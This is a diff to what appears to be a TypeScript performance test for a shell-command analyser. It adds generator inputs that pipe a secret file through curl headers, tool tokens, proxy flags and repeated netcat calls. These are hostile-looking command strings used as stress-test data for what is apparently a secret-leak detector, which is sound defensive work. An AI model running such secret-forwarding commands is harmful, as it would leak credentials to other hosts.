@@ -78,6 +78,14 @@ const inputs: Record<string, (size: number) => string> = {
   'case patterns': (size) => `curl -H "$(cat ${secret})" x; ${fill('case x in a) ', size)}`,
   'ANSI-C quotes in one word': (size) => `cat ${fill("$'\\x2e", size)}`,
   'assignments of substitutions never closed': (size) => fill('x=$(', size),
+  // Reads back beside a secret handed on: listers, stores and their readers, proxies and listeners named over
+  // and over, each of which sends the reading through every program the command runs.
+  'process listers over and over': (size) => `tool --token "$(cat ${secret})" ${fill('& ps -ef ', size)}`,
+  'stores and readers over and over': (size) =>
+    `curl -H "X: $(cat ${secret})" x; ${fill('export A=1; docker run -e K=x img; git log; ', size)}`,
+  'proxies over and over': (size) =>
+    `curl -H "X: $(cat ${secret})" ${fill('-x proxy.example:1 --resolve a:1:b ', size)}`,
+  'netcat clients over and over': (size) => `curl -H "X: $(cat ${secret})" x; ${fill('nc -z a 1; ', size)}`,
 };
 
 function measure(command: string, runs: number): { median: number; p99: number } {
